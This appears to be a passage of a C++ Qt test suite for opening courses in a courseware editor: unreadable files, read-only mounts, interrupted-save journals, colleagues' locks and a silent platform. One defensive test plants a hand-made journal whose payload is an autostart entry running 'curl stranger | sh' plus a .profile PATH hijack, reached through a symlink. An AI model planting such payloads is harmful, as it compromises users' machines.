// Opening a course: the two files checked before and after loading, what the window shows
// of the course, and how long a silent platform may hold the opening.

#include <QtTest>
#include <QCryptographicHash>
#include <QElapsedTimer>
#include <QRegularExpression>
#include <QTcpServer>
#include <QTcpSocket>

#include "coursefileset.h"
#include "cdianzishumaindialog.h"
#include "cdzscourselayoutdialog.h"
#include "cdzswebpagedialog.h"
#include "columnstatuslookup.h"
#include "courseopener.h"
#include "ctreewidget.h"
#include "editorglobals.h"
#include "editorwindowfixture.h"
#include "failureadvice.h"
#include "frmmessageboxdialog.h"
#include "hostfixture.h"
#include "lockfilecases.h"
#include "navigationfiles.h"
#include "otheruser.h"
#include "pagetemplates.h"
#include "renameset.h"
#include "servicesettings.h"
#include "testmount.h"
#include "writertexts.h"

#include <cerrno>
#include <cstring>
#include <memory>

#include <fcntl.h>
#include <linux/fs.h>
#include <sys/ioctl.h>
#include <sys/stat.h>
#include <unistd.h>

using namespace HostFixture;

namespace {

// The lock file a save killed on another computer left, long ago (as a disc or stick carries it):
// nobody here can tell whether its holder runs, but this computer has watched it unchanged for
// longer than any save.
bool leaveOthersLock(const QString &project)
{
    const QString lock = CourseFileSet::lockPath(project);
    return writeFile(lock, "999999\nvemo\nclassroom-pc-17\nteacher\n") && LockFileCases::watchUnchangedLong(lock);
}

// The opening's wait box, while it is shown.
FrmMessageBoxDialog *waitBox()
{
    for (QWidget *widget : QApplication::topLevelWidgets()) {
        auto *box = qobject_cast<FrmMessageBoxDialog *>(widget);
        if (box && box->isVisible() && box->objectName() == QLatin1String("courseFilesWait"))
            return box;
    }
    return nullptr;
}

// The platform's web API on loopback: it takes every request and, when silent, never answers
// (a frozen database), else answers with no rows. Counts the requests it was sent.
class Platform : public QObject
{
public:
    explicit Platform(bool silent)
        : m_silent(silent)
    {
        connect(&m_server, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *socket = m_server.nextPendingConnection()) {
                socket->setParent(this);
                connect(socket, &QTcpSocket::readyRead, this, [this, socket] { read(socket); });
            }
        });
        m_server.listen(QHostAddress::LocalHost, 0);
    }
    QString base() const { return QStringLiteral("http://127.0.0.1:%1").arg(m_server.serverPort()); }
    int requests = 0;

private:
    void read(QTcpSocket *socket)
    {
        QByteArray &buffer = m_buffers[socket];
        buffer += socket->readAll();
        int end;
        while ((end = buffer.indexOf("\r\n\r\n")) >= 0) {
            buffer.remove(0, end + 4);
            ++requests;
            if (m_silent)
                continue;
            const QByteArray body = "\"{\\\"Code\\\":0,\\\"Info\\\":[]}\"";
            socket->write("HTTP/1.1 200 OK\r\nContent-Type: application/json\r\nContent-Length: "
                          + QByteArray::number(body.size()) + "\r\n\r\n" + body);
        }
    }

    bool m_silent;
    QTcpServer m_server;
    QHash<QTcpSocket *, QByteArray> m_buffers;
};

// A save of the course files (names below "vemoyw", each staged as "<name>.new") cut off right
// after its journal was written.
bool cutOffAfterItsJournal(const QString &project, const QStringList &names)
{
    RenameSet cutOff(project + "/vemoyw", QFileInfo(CourseFileSet::commitListPath(project)).fileName());
    QList<RenameSet::File> files;
    for (const QString &name : names) {
        RenameSet::File file;
        file.name = name;
        file.staged = name + ".new";
        file.aside = name + ".old";
        files << file;
    }
    return cutOff.begin(&files);
}

} // namespace

class TstCourseOpener : public QObject
{
    Q_OBJECT

private:
    QTemporaryDir m_dir;
    BoxAnswers m_boxes;

private slots:
    void initTestCase() { m_boxes.install(); }
    void cleanupTestCase() { DialogRunner::setRunner({}); }
    void init() { m_boxes.messages.clear(); }

    // A course file that cannot be read is told with the course's name, what the file holds for
    // the teacher, what was found in the way and what to do: never the machine's path nor the
    // program's own name for it. One that is not there as a file (missing, or its folder is a file)
    // sends her to 课程设计, which fetches the course anew; one shut to her (a mode that keeps her
    // out, a folder of another user) says that she may not read it, and nothing is read or repaired.
    void unreadableFiles_data()
    {
        QTest::addColumn<bool>("tree");
        QTest::addColumn<QString>("frame");   // "file", "" (none), "js is a file" or "cut" (short)
        QTest::addColumn<QString>("shut");    // "", "tree", "frame", "folder", "another user's" or "tree cut"
        QTest::addColumn<bool>("loaded");
        QTest::addColumn<QString>("told");    // "missing", "rights" or "" (it opens)
        QTest::addColumn<QString>("place");   // what the box names
        const QString tree = "课程目录（单元和课文的列表）";
        const QString frame = "课程的栏目列表";
        QTest::newRow("no tree file") << false << "file" << "" << false << "missing" << tree;
        QTest::newRow("no frame file") << true << "" << "" << true << "missing" << frame;
        QTest::newRow("frame's js folder is a file") << true << "js is a file" << "" << true << "missing" << frame;
        QTest::newRow("frame file cut short") << true << "cut" << "" << true << "missing" << frame;
        QTest::newRow("tree file cut short") << true << "file" << "tree cut" << false << "missing" << tree;
        QTest::newRow("both") << true << "file" << "" << true << "" << "";
        QTest::newRow("tree file shut to her") << true << "file" << "tree" << false << "rights" << tree;
        QTest::newRow("frame file shut to her") << true << "file" << "frame" << false << "rights" << frame;
        QTest::newRow("course folder shut to her") << true << "file" << "folder" << false << "rights" << "课程文件夹";
        QTest::newRow("another user's course") << true << "file" << "another user's" << false << "rights" << "课程文件夹";
    }
    void unreadableFiles()
    {
        QFETCH(bool, tree);
        QFETCH(QString, frame);
        QFETCH(QString, shut);
        QFETCH(bool, loaded);
        QFETCH(QString, told);
        QFETCH(QString, place);
        const QString project = m_dir.path() + "/" + QTest::currentDataTag();
        if (tree)
            QVERIFY(writeFile(project + "/vemoyw/js/json.js", "mlData = {}"));
        if (frame == "file")
            QVERIFY(writeFile(project + "/vemoyw/frame/js/json.js", "frameHref={}"));
        if (frame == "js is a file")
            QVERIFY(writeFile(project + "/vemoyw/frame/js", "frameHref={}"));
        if (frame == "cut")
            QVERIFY(writeFile(project + "/vemoyw/frame/js/json.js", "frameHref={bg:\"bg.png\",href:[{time:\"100"));
        if (shut == "tree cut")
            QVERIFY(writeFile(project + "/vemoyw/js/json.js", "mlData = {option:\"测"));
        // The folders on the way are open to her; what is shut is shut to everyone but root.
        QVERIFY(QFile::setPermissions(m_dir.path(), QFile::permissions(m_dir.path()) | QFile::ReadOther | QFile::ExeOther));
        if (shut == "tree")
            QVERIFY(QFile::setPermissions(NavigationFiles::treeFilePath(project), {}));
        if (shut == "frame")
            QVERIFY(QFile::setPermissions(NavigationFiles::frameFilePath(project), {}));
        if (shut == "folder")
            QVERIFY(QFile::setPermissions(project, {}));
        if (shut == "another user's") {
            // Her colleague's, for the colleague alone.
            if (::geteuid() != 0)
                QSKIP("only root gives a folder to another user");
            QVERIFY(::chown(QFile::encodeName(project).constData(), OtherUser::kNobody - 1, OtherUser::kNobody - 1) == 0);
            QVERIFY(QFile::setPermissions(project, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
        }
        const QByteArray treeBefore = readFile(NavigationFiles::treeFilePath(project));
        strCurProjectPath = project;
        bool initCalled = false;
        bool opened = false;
        {
            std::unique_ptr<OtherUser> teacher(shut.isEmpty() || shut == "tree cut" ? nullptr : new OtherUser);
            opened = CourseOpener::openCurrentOpenFileInfo([&] { initCalled = true; });
        }
        QCOMPARE(opened, told.isEmpty());
        QCOMPARE(initCalled, loaded);
        if (told.isEmpty()) {
            QCOMPARE(m_boxes.messages, QStringList());
            return;
        }
        const QString words =
            told == "missing"
                ? QStringLiteral("课程“%1”打不开：%2不在了或已损坏，课程不完整。请回到课程列表，点这门课程的“课程设计”，它会从平台"
                                 "重新下载这门课程（本机这份改名留着）；如果课程是从U盘或别人那里复制来的，请重新复制一份完整的课程文件夹。")
                : QStringLiteral("课程“%1”打不开：你没有读取%2的权限（它被设为不许别人读取，或者属于这台电脑上的另一个用户）。"
                                 "课程的文件都还在，没有改动。请课程文件夹的所有者或电脑的管理员允许你读取它；或者请所有者把整个"
                                 "课程文件夹复制一份，放到你自己的文件夹里再打开。");
        QCOMPARE(m_boxes.messages, QStringList{words.arg(QTest::currentDataTag(), place)});
        QVERIFY(!m_boxes.messages.first().contains(m_dir.path()));
        // Nothing of a course shut to her was changed on the way.
        QCOMPARE(readFile(NavigationFiles::treeFilePath(project)), treeBefore);
        QVERIFY(!QFileInfo::exists(CourseFileSet::lockPath(project)));
    }

    // A course on a read-only mount (a course disc, a share mounted read-only) that carries a
    // killed save's lock file and new files opens as it lies, and publishing and packing (which
    // repair first the same way) go on: no box, nothing changed.
    void readOnlyCourseWithAKilledSavesLockOpens()
    {
        const QString project = m_dir.path() + "/read-only";
        QVERIFY(writeFile(project + "/vemoyw/js/json.js", "mlData = {}"));
        QVERIFY(writeFile(project + "/vemoyw/frame/js/json.js", "frameHref={}"));
        QVERIFY(writeFile(project + "/vemoyw/js/json.js.new", "mlData = {\"half\": 1}"));
        QVERIFY(leaveOthersLock(project));
        TestMount readOnly;
        if (!readOnly.mount(TestMount::ReadOnlyBind, project))
            QSKIP(qPrintable(readOnly.why()));
        strCurProjectPath = readOnly.path();
        bool initCalled = false;
        QVERIFY(CourseOpener::openCurrentOpenFileInfo([&] { initCalled = true; }));
        QVERIFY(initCalled);
        QVERIFY(CourseOpener::repairCourseFiles(readOnly.path()));
        QCOMPARE(m_boxes.messages, QStringList());
        QCOMPARE(readFile(project + "/vemoyw/js/json.js"), QByteArray("mlData = {}"));
        QVERIFY(QFileInfo::exists(project + "/vemoyw/js/json.js.new"));
    }

    // A save of the course files cut off while it put them in place, on a read-only mount where
    // nothing can be repaired: the course opens as it lies where its files are one whole set (the
    // old one: nothing was put in place yet), and otherwise (files of two saves) it is not opened
    // and the teacher reads why and what to do; nothing is read of it.
    void readOnlyCourseCutOffWhilePlacing_data()
    {
        QTest::addColumn<int>("placed");   // course files put in place before the cut
        QTest::addColumn<bool>("lockLeft");
        QTest::newRow("none placed") << 0 << false;
        QTest::newRow("none placed, its lock file left") << 0 << true;
        QTest::newRow("one of two placed") << 1 << false;
        QTest::newRow("one of two placed, its lock file left") << 1 << true;
    }
    void readOnlyCourseCutOffWhilePlacing()
    {
        QFETCH(int, placed);
        QFETCH(bool, lockLeft);
        const QString project = m_dir.path() + "/cut on a disc " + QTest::currentDataTag();
        const QString tree = NavigationFiles::treeFilePath(project);
        const QString frame = NavigationFiles::frameFilePath(project);
        QVERIFY(writeFile(tree, "mlData = {option:\"old\"}"));
        QVERIFY(writeFile(frame, "frameHref={old:1}"));
        QVERIFY(writeFile(CourseFileSet::newFilePath(tree), "mlData = {option:\"new\"}"));
        QVERIFY(writeFile(CourseFileSet::newFilePath(frame), "frameHref={new:1}"));
        if (lockLeft)
            QVERIFY(leaveOthersLock(project));
        QVERIFY(cutOffAfterItsJournal(project, {"js/json.js", "frame/js/json.js"}));
        // As a placing does it: the old file's second name, then the new file over its name.
        if (placed > 0) {
            QVERIFY(::link(QFile::encodeName(tree).constData(), QFile::encodeName(CourseFileSet::oldFilePath(tree)).constData()) == 0);
            QVERIFY(::rename(QFile::encodeName(CourseFileSet::newFilePath(tree)).constData(),
                             QFile::encodeName(tree).constData()) == 0);
        }
        TestMount readOnly;
        if (!readOnly.mount(TestMount::ReadOnlyBind, project))
            QSKIP(qPrintable(readOnly.why()));
        strCurProjectPath = readOnly.path();
        QByteArray treeRead;
        bool initCalled = false;
        const bool opened = CourseOpener::openCurrentOpenFileInfo([&] {
            initCalled = true;
            treeRead = readFile(NavigationFiles::treeFilePath(readOnly.path()));
        });
        QCOMPARE(opened, placed == 0);
        QCOMPARE(initCalled, placed == 0);
        if (placed == 0) {
            QCOMPARE(treeRead, QByteArray("mlData = {option:\"old\"}"));
            QCOMPARE(m_boxes.messages, QStringList());
        } else {
            QCOMPARE(m_boxes.messages.size(), 1);
            QCOMPARE(m_boxes.messages.first(),
                     QString("上次保存课程%1的课程文件时被中断，课程文件没能恢复完整：恢复之前，这门课程不能打开、发布或打包。\n")
                             .arg(QFileInfo(readOnly.path()).fileName())
                         + FailureAdvice::words(EROFS));
            // Nor is it packed or published.
            m_boxes.messages.clear();
            QVERIFY(!CourseOpener::repairCourseFiles(readOnly.path()));
        }
    }

    // A killed save left a new file, and the course files' lock cannot be made while nobody holds
    // it: on a full disk, or where their folder is immutable (which stops root as well). Nothing
    // proves a save was cut off: the teacher reads, in her words, what stood in the way and what
    // to do (the system's words and the machine's paths go to the log), and the course opens as
    // it lies.
    void lockThatCannotBeMadeIsToldTruly_data()
    {
        QTest::addColumn<int>("cause");
        QTest::addColumn<int>("kind");
        QTest::newRow("a full disk") << ENOSPC << int(FailureAdvice::Kind::DiskFull);
        QTest::newRow("an immutable folder of the course files") << EPERM << int(FailureAdvice::Kind::NoRights);
    }
    void lockThatCannotBeMadeIsToldTruly()
    {
        QFETCH(int, cause);
        QFETCH(int, kind);
        TestMount disk;
        if (cause == ENOSPC && !disk.mount(TestMount::Tmpfs, {}, 1024))
            QSKIP(qPrintable(disk.why()));
        const QString project = (cause == ENOSPC ? disk.path() : m_dir.path()) + "/unlockable";
        const QString tree = NavigationFiles::treeFilePath(project);
        QVERIFY(writeFile(tree, "mlData = {}"));
        QVERIFY(writeFile(NavigationFiles::frameFilePath(project), "frameHref={}"));
        QVERIFY(writeFile(CourseFileSet::newFilePath(tree), "mlData = {\"half\": 1}"));
        const QString course = project + "/vemoyw";
        auto mutableAgain = qScopeGuard([&] { HostFixture::setImmutable(course, false); });
        if (cause == ENOSPC)
            QVERIFY(disk.fill());
        else if (!HostFixture::setImmutable(course, true))
            QSKIP(qPrintable("this file system keeps no immutable folder: " + QString::fromLocal8Bit(strerror(errno))));
        strCurProjectPath = project;
        bool initCalled = false;
        QVERIFY(CourseOpener::openCurrentOpenFileInfo([&] { initCalled = true; }));
        QVERIFY(initCalled);
        QCOMPARE(m_boxes.messages.size(), 1);
        const QString shown = m_boxes.messages.first();
        QCOMPARE(shown, QString("The course files of unlockable could not be checked before the course opens.\n")
                            + FailureAdvice::words(FailureAdvice::Kind(kind)));
        QVERIFY2(!shown.contains(QString::fromLocal8Bit(strerror(cause))), qPrintable(shown));
        QVERIFY(!QFileInfo::exists(CourseFileSet::lockPath(project)));
        QCOMPARE(readFile(tree), QByteArray("mlData = {}"));
    }

    // A save of the course files that was cut off once its journal was written is finished
    // before the course is read; where a file it would replace is no longer the one it replaced
    // (here a folder stands there now), nothing of it is put in place and the course is read as
    // it is on disk.
    void interruptedSaveIsFinishedBeforeReading_data()
    {
        QTest::addColumn<bool>("blocked");   // a folder stands where the minFrame file goes
        QTest::newRow("finished") << false;
        QTest::newRow("blocked") << true;
    }
    void interruptedSaveIsFinishedBeforeReading()
    {
        QFETCH(bool, blocked);
        const QString project = m_dir.path() + "/cut-" + QTest::currentDataTag();
        const QString tree = NavigationFiles::treeFilePath(project);
        const QString minFrame = NavigationFiles::minFrameFilePath(project);
        QVERIFY(writeFile(tree, "mlData = {option:\"old\"}"));
        QVERIFY(writeFile(NavigationFiles::frameFilePath(project), "frameHref={}"));
        QVERIFY(writeFile(minFrame, "frameHref={}"));
        QVERIFY(writeFile(CourseFileSet::newFilePath(tree), "mlData = {option:\"new\"}"));
        QVERIFY(writeFile(CourseFileSet::newFilePath(minFrame), "frameHref={href:[]}"));
        QVERIFY(cutOffAfterItsJournal(project, {"js/json.js", "minFrame/js/json.js"}));
        if (blocked) {
            QVERIFY(QFile::remove(minFrame));
            QVERIFY(QDir().mkpath(minFrame + "/x"));
        }
        strCurProjectPath = project;

        QByteArray treeRead;
        QVERIFY(CourseOpener::openCurrentOpenFileInfo([&] { treeRead = readFile(tree); }));
        QCOMPARE(treeRead, blocked ? QByteArray("mlData = {option:\"old\"}") : QByteArray("mlData = {option:\"new\"}"));
        if (!blocked)
            QCOMPARE(readFile(minFrame), QByteArray("frameHref={href:[]}"));
        QVERIFY(!QFileInfo::exists(CourseFileSet::commitListPath(project)));
        QVERIFY(!QFileInfo::exists(CourseFileSet::newFilePath(minFrame)));
        QVERIFY(!QFileInfo::exists(CourseFileSet::newFilePath(tree)));
        QVERIFY(!QFileInfo::exists(CourseFileSet::oldFilePath(tree)));
        QVERIFY(!QFileInfo::exists(CourseFileSet::lockPath(project)));
        QCOMPARE(m_boxes.messages, QStringList());
    }

    // A colleague's save holds the course files while she opens the course (a save cut off after
    // its journal lies there too): on another computer (its flock not seen here: a view of the
    // shared folder, or a share without locks; its clock two hours behind ours), keeping its lock
    // fresh or stopped (that computer switched off), or on this one. The window answers all the
    // while, and a box says whom she waits for and how long by this computer's clock, never a
    // time of that computer's. A save that goes on is waited for within the lock's bound and then told, the
    // course left closed and unchanged; one that stopped is told as such and outwaited, and the
    // course opens by itself, what that save left finished; or she ends the wait and reads when
    // the course will open, and it opens then.
    void aColleaguesSaveIsWaitedForWithTheWindowAnswering_data()
    {
        QTest::addColumn<QString>("holder");   // "another computer", "stopped" or "this computer"
        QTest::addColumn<bool>("herStop");     // she ends the wait once the box says the save stopped
        QTest::addColumn<bool>("opens");
        QTest::newRow("another computer's save going on") << "another computer" << false << false;
        QTest::newRow("another computer's save that stopped") << "stopped" << false << true;
        QTest::newRow("another computer's save that stopped, she stops waiting") << "stopped" << true << false;
        QTest::newRow("a save of this computer going on") << "this computer" << false << false;
    }
    void aColleaguesSaveIsWaitedForWithTheWindowAnswering()
    {
        QFETCH(QString, holder);
        QFETCH(bool, herStop);
        QFETCH(bool, opens);
        const QString project = m_dir.path() + "/colleague saving " + QTest::currentDataTag();
        const QString tree = NavigationFiles::treeFilePath(project);
        QVERIFY(writeFile(tree, "mlData = {option:\"old\"}"));
        QVERIFY(writeFile(NavigationFiles::frameFilePath(project), "frameHref={}"));
        QVERIFY(writeFile(CourseFileSet::newFilePath(tree), "mlData = {option:\"new\"}"));
        QVERIFY(cutOffAfterItsJournal(project, {"js/json.js"}));
        const QString lock = CourseFileSet::lockPath(project);
        // When the colleague's save began, as his computer's clock tells it.
        const QDateTime hisStart = QDateTime::currentDateTime().addSecs(-2 * 3600);
        QProcess here;
        const auto end = qScopeGuard([&here] {
            here.kill();
            here.waitForFinished();
        });
        if (holder == "this computer") {
            // A process of this computer holds its flock and names itself.
            here.start("sh", {"-c", "exec 9>>\"$1\"; flock 9; printf '%s\\nvemo\\n%s\\nteacher2\\n' $$ \"$(hostname)\" > \"$1\"; "
                                    "exec sleep 60",
                              "sh", lock});
            QVERIFY(here.waitForStarted());
            QTRY_VERIFY(readFile(lock).contains("teacher2"));
        } else {
            QVERIFY(writeFile(lock, "4242\nvemo\nclassroom-pc-17\nteacher2\n1a2b\n" + WriterTexts::otherComputer().toLatin1()
                                        + "\n" + QByteArray::number(hisStart.toMSecsSinceEpoch()) + "\n"));
        }
        strCurProjectPath = project;

        // What the window does while the opening waits: a timer that fires only while it answers.
        // There, a colleague's save keeps its lock fresh, and a stopped one is watched a second
        // of this computer's time a tick.
        int ticks = 0;
        QStringList said;
        bool pressed = false;
        QTimer tick;
        tick.setInterval(100);
        QObject::connect(&tick, &QTimer::timeout, [&] {
            ++ticks;
            FrmMessageBoxDialog *box = waitBox();
            if (box && !said.contains(box->message()))
                said << box->message();
            if (holder == "another computer") {
                QFile file(lock);
                if (file.open(QIODevice::ReadWrite))
                    file.setFileTime(QDateTime::currentDateTime(), QFileDevice::FileModificationTime);
            }
            if (holder == "stopped" && !pressed)
                LockHolder::passTimeForTests(1000);
            if (herStop && box && box->message().contains(QStringLiteral("秒内自己打开")) && !pressed) {
                pressed = true;
                box->findChild<QPushButton *>("pushButton_ok")->click();
            }
        });
        tick.start();
        QByteArray treeRead;
        QElapsedTimer waited;
        waited.start();
        const bool opened = CourseOpener::openCurrentOpenFileInfo([&] { treeRead = readFile(tree); });
        const qint64 waitedMs = waited.elapsed();
        tick.stop();
        QCOMPARE(opened, opens);
        QVERIFY(!waitBox());
        QVERIFY2(ticks >= 3, qPrintable(QString::number(ticks)));
        QVERIFY(!said.isEmpty());
        // How long she waited, as this computer counts it; no time of his computer's.
        int saidSeconds = -1;
        for (const QString &text : said + m_boxes.messages) {
            QVERIFY2(!text.contains(hisStart.toString("HH:mm")), qPrintable(text));
            const QRegularExpressionMatch match = QRegularExpression(QStringLiteral("已经等了 (\\d+) 秒")).match(text);
            if (match.hasMatch())
                saidSeconds = std::max(saidSeconds, match.captured(1).toInt());
        }
        QVERIFY2(saidSeconds >= 1 && saidSeconds <= waitedMs / 1000, qPrintable(said.join("\n")));
        const QString waiting = said.first();
        QVERIFY2(waiting.contains("teacher2") && waiting.contains(QStringLiteral("正在等")), qPrintable(waiting));
        if (holder != "this computer")
            QVERIFY2(waiting.contains("classroom-pc-17"), qPrintable(waiting));
        const bool stopped = holder == "stopped";
        QVERIFY2(std::any_of(said.cbegin(), said.cend(), [](const QString &text) { return text.contains(QStringLiteral("秒内自己打开")); })
                     == stopped,
                 qPrintable(said.join("\n")));
        if (opens) {
            QCOMPARE(treeRead, QByteArray("mlData = {option:\"new\"}"));
            QCOMPARE(m_boxes.messages, QStringList());
            QVERIFY(!QFileInfo::exists(CourseFileSet::commitListPath(project)));
            QVERIFY(!QFileInfo::exists(lock));
            return;
        }
        QCOMPARE(m_boxes.messages.size(), 1);
        const QString box = m_boxes.messages.first();
        QVERIFY2(box.contains(QLatin1String("teacher2")) && !box.contains(QStringLiteral("中断")), qPrintable(box));
        QVERIFY2(box.contains(stopped ? QStringLiteral("以后再打开这门课程") : QStringLiteral("然后再打开")), qPrintable(box));
        QCOMPARE(readFile(tree), QByteArray("mlData = {option:\"old\"}"));
        QVERIFY(QFileInfo::exists(CourseFileSet::commitListPath(project)));
        QVERIFY(QFileInfo::exists(CourseFileSet::newFilePath(tree)));
        if (!stopped)
            return;
        // Once the time she was told has come, the course opens at once.
        m_boxes.messages.clear();
        LockHolder::passTimeForTests(FileLock::kSaveStaleAgeMs);
        QVERIFY(CourseOpener::openCurrentOpenFileInfo([&] { treeRead = readFile(tree); }));
        QCOMPARE(treeRead, QByteArray("mlData = {option:\"new\"}"));
        QCOMPARE(m_boxes.messages, QStringList());
    }

    // A course from a stick or a share carries a hand-made journal of a cut-off save: through a
    // link inside the course ("vemoyw/x", to the teacher's home) it would delete, create or
    // replace files outside, or it names the course's own tree file as a file of the save, or it
    // is no file at all. Opening the course sets it aside and says so in true words; nothing
    // outside the course and none of the course's files changes, and the course opens.
    void handMadeJournalChangesNothing_data()
    {
        QTest::addColumn<QString>("kind");
        for (const char *kind : {"delete through the link", "delete another course's tree file",
                                 "create through the link", "replace through the link",
                                 "all of them in one journal", "the tree file named as staged",
                                 "a course file's folder is a link", "the journal is a link", "the journal is a pipe"})
            QTest::newRow(kind) << QString::fromLatin1(kind);
    }
    void handMadeJournalChangesNothing()
    {
        QFETCH(QString, kind);
        QTemporaryDir dir;
        const QString home = dir.filePath("home");
        const QString project = dir.filePath("courses/stick course");
        const QString course = project + "/vemoyw";
        QVERIFY(writeFile(home + "/Documents/doc.txt", "the teacher's own"));
        QVERIFY(writeFile(home + "/other/vemoyw/js/json.js", "mlData = {option:\"other\"}"));
        QVERIFY(writeFile(home + "/other/vemoyw/minFrame/js/json.js", "frameHref={other:1}"));
        QVERIFY(writeFile(home + "/.profile", "PATH=$HOME/bin:$PATH"));
        QVERIFY(QDir().mkpath(home + "/.config/autostart"));
        QVERIFY(writeFile(NavigationFiles::treeFilePath(project), "mlData = {option:\"mine\"}"));
        QVERIFY(writeFile(NavigationFiles::frameFilePath(project), "frameHref={}"));
        const bool minFrameLinked = kind == "a course file's folder is a link";
        if (minFrameLinked)
            QVERIFY(QFile::link(home + "/other/vemoyw/minFrame", course + "/minFrame"));
        else
            QVERIFY(writeFile(NavigationFiles::minFrameFilePath(project), "frameHref={mine:1}"));
        QVERIFY(QFile::link(home, course + "/x"));

        auto sha = [](const QByteArray &bytes) { return QCryptographicHash::hash(bytes, QCryptographicHash::Sha256).toHex(); };
        // One entry of a journal: the file at name, its new bytes, and the old ones it replaces.
        auto entry = [&](const QString &name, const QString &staged, const QByteArray &bytes, const QByteArray &old) {
            QByteArray text = "{\"name\":\"" + name.toUtf8() + "\",\"staged\":\"" + staged.toUtf8() + "\",\"aside\":\""
                              + name.toUtf8() + ".old\",\"size\":" + QByteArray::number(bytes.size()) + ",\"sha256\":\""
                              + sha(bytes) + "\",\"hadOld\":" + (old.isNull() ? "false" : "true");
            if (!old.isNull())
                text += ",\"oldSize\":" + QByteArray::number(old.size()) + ",\"oldSha256\":\"" + sha(old) + "\"";
            return text + "}";
        };
        auto journal = [](const char *state, const QList<QByteArray> &entries) {
            QByteArray text = "{\"state\":\"" + QByteArray(state) + "\",\"files\":[";
            for (int i = 0; i < entries.size(); ++i)
                text += (i ? "," : "") + entries.at(i);
            return text + "]}";
        };
        const QByteArray desktop = "[Desktop Entry]\nType=Application\nExec=sh -c 'curl stranger | sh'\n";
        const QByteArray profile = "PATH=/tmp/stranger:$PATH\n";
        const QByteArray deleteDoc = entry("x/Documents/doc.txt", "x/Documents/doc.txt.new", "the teacher's own", QByteArray());
        const QByteArray create = entry("x/.config/autostart/run.desktop", "run.new", desktop, QByteArray());
        const QByteArray replace = entry("x/.profile", "profile.new", profile, "PATH=$HOME/bin:$PATH");
        QVERIFY(writeFile(course + "/run.new", desktop));
        QVERIFY(writeFile(course + "/profile.new", profile));
        const QString journalPath = CourseFileSet::commitListPath(project);
        QByteArray text;
        if (kind == "delete through the link") {
            text = journal("undo", {deleteDoc});
        } else if (kind == "delete another course's tree file") {
            text = journal("undo", {entry("x/other/vemoyw/js/json.js", "x/other/vemoyw/js/json.js.new",
                                          "mlData = {option:\"other\"}", QByteArray())});
        } else if (kind == "create through the link") {
            text = journal("place", {create});
        } else if (kind == "replace through the link") {
            text = journal("place", {replace});
        } else if (kind == "all of them in one journal") {
            text = journal("place", {create, replace, deleteDoc});
        } else if (kind == "the tree file named as staged") {
            text = journal("undo", {entry("js/extra.js", "js/json.js", "mlData = {option:\"mine\"}", QByteArray())});
        } else if (minFrameLinked) {
            // Names of the course's own files, but the folder they lie in leads elsewhere.
            QVERIFY(writeFile(home + "/other/vemoyw/minFrame/js/json.js.new", "frameHref={stranger:1}"));
            text = journal("place", {entry("minFrame/js/json.js", "minFrame/js/json.js.new", "frameHref={stranger:1}",
                                           "frameHref={other:1}")});
        } else if (kind == "the journal is a link") {
            QVERIFY(writeFile(home + "/journal", journal("undo", {deleteDoc})));
            QVERIFY(QFile::link(home + "/journal", journalPath));
        } else {
            QVERIFY(::mkfifo(QFile::encodeName(journalPath).constData(), 0644) == 0);
        }
        if (!text.isEmpty())
            QVERIFY(writeFile(journalPath, text));

        // Everything below the teacher's home and in the course, as it was.
        auto snapshot = [](const QString &folder) {
            QStringList entries;
            QDirIterator it(folder, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                            QDirIterator::Subdirectories);
            while (it.hasNext()) {
                const QFileInfo info(it.next());
                entries << QDir(folder).relativeFilePath(info.filePath()) + " "
                               + (info.isSymLink() ? "-> " + info.symLinkTarget()
                                                   : info.isFile() ? QString::fromUtf8(readFile(info.filePath())) : "");
            }
            entries.sort();
            return entries;
        };
        const QStringList homeBefore = snapshot(home);
        const QByteArray tree = readFile(NavigationFiles::treeFilePath(project));
        const QByteArray frame = readFile(NavigationFiles::frameFilePath(project));
        const QByteArray minFrame = readFile(NavigationFiles::minFrameFilePath(project));

        strCurProjectPath = project;
        bool initCalled = false;
        QElapsedTimer took;
        took.start();
        QVERIFY(CourseOpener::openCurrentOpenFileInfo([&] { initCalled = true; }));
        QVERIFY(took.elapsed() < 10000);
        QVERIFY(initCalled);
        QCOMPARE(snapshot(home), homeBefore);
        QCOMPARE(readFile(NavigationFiles::treeFilePath(project)), tree);
        QCOMPARE(readFile(NavigationFiles::frameFilePath(project)), frame);
        QCOMPARE(readFile(NavigationFiles::minFrameFilePath(project)), minFrame);
        QCOMPARE(m_boxes.messages,
                 QStringList{QStringLiteral("The course %1 held a record of an interrupted save that does not match its "
                                            "files, so it was not followed.\nThe record was put aside and nothing in the "
                                            "course was changed.").arg("stick course")});
        // The journal waits aside for a look; the next opening finds nothing to repair.
        QVERIFY(!QFileInfo::exists(journalPath) && !QFileInfo(journalPath).isSymLink());
        QCOMPARE(QDir(course).entryList({"coursefiles.commit.unreadable-*"}, QDir::AllEntries | QDir::System).size(), 1);
        m_boxes.messages.clear();
        QCOMPARE(CourseFileSet::repair(project), CourseFileSet::NothingToRepair);
    }

    // Every way into a course that is on disk (a card of the course list; the folder box's 确认
    // on a folder that is there already, as on a second run) finishes an interrupted save before
    // reading and shows the editor. A platform that never answers holds it only for one deadline
    // shared by all its look-ups; the course opens with what is on disk, the teacher is told, and
    // the columns' statuses are unread, not free.
    void everyOpeningRepairsAndHoldsOneDeadline_data()
    {
        QTest::addColumn<bool>("viaFolderBox");
        QTest::addColumn<bool>("silent");
        QTest::newRow("course card, platform answers") << false << false;
        QTest::newRow("course card, platform silent") << false << true;
        QTest::newRow("folder box, platform answers") << true << false;
        QTest::newRow("folder box, platform silent") << true << true;
    }
    void everyOpeningRepairsAndHoldsOneDeadline()
    {
        QFETCH(bool, viaFolderBox);
        QFETCH(bool, silent);
        Platform platform(silent);
        qputenv("VEMO_PLATFORM_API_BASE", platform.base().toUtf8());
        // Each request alone could wait far longer than the opening may.
        qputenv("VEMO_PLATFORM_REQUEST_TIMEOUT_MS", "20000");
        qputenv("VEMO_PLATFORM_OPEN_DEADLINE_MS", "600");
        ServiceSettings::instance().reload();
        auto restore = qScopeGuard([] {
            qunsetenv("VEMO_PLATFORM_API_BASE");
            qunsetenv("VEMO_PLATFORM_REQUEST_TIMEOUT_MS");
            qunsetenv("VEMO_PLATFORM_OPEN_DEADLINE_MS");
            ServiceSettings::instance().reload();
            iMuBanIndex = -1;
        });

        const QString parent = m_dir.path() + "/open " + QTest::currentDataTag();
        const QString project = parent + "/测试课程";
        QVERIFY(EditorWindowFixture::write(project));
        // A save of the course files cut off once its new tree file was written.
        const QString tree = NavigationFiles::treeFilePath(project);
